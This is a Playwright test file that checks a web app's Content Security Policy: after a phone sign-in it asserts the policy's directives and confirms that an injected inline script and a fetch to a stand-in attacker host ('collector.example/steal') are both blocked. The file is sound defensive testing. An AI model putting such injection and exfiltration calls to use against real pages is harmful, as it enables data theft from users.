import type { Page } from "@playwright/test";
import { expect, signInWithPhone, snap, test } from "./harness.ts";

/** Records every Content Security Policy violation of the page from its first script on. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

test("the app runs under its Content Security Policy; foreign scripts and hosts are refused", async ({
  page,
  double,
}) => {
  void double;
  const violations = await recordViolations(page);
  await signInWithPhone(page, "9876500007");
  await expect(page).toHaveURL(/\/home$/);
  await expect(page.getByRole("tab", { name: "Nearby" })).toBeVisible();
  await snap(page, "integrity-home-under-csp");
  expect(await violations()).toEqual([]);

  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute("content");
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");

  const ran = await page.evaluate(() => {
    const w = window as unknown as { __injected?: boolean };
    const s = document.createElement("script");
    s.textContent = "window.__injected = true";
    document.head.append(s);
    return w.__injected === true;
  });
  expect(ran).toBe(false);
  const foreign = await page.evaluate(() =>
    fetch("https://collector.example/steal").then(
      () => "sent",
      () => "refused",
    ),
  );
  expect(foreign).toBe("refused");
  await expect
    .poll(violations)
    .toEqual(["script-src-elem inline", "connect-src https://collector.example/steal"]);
});
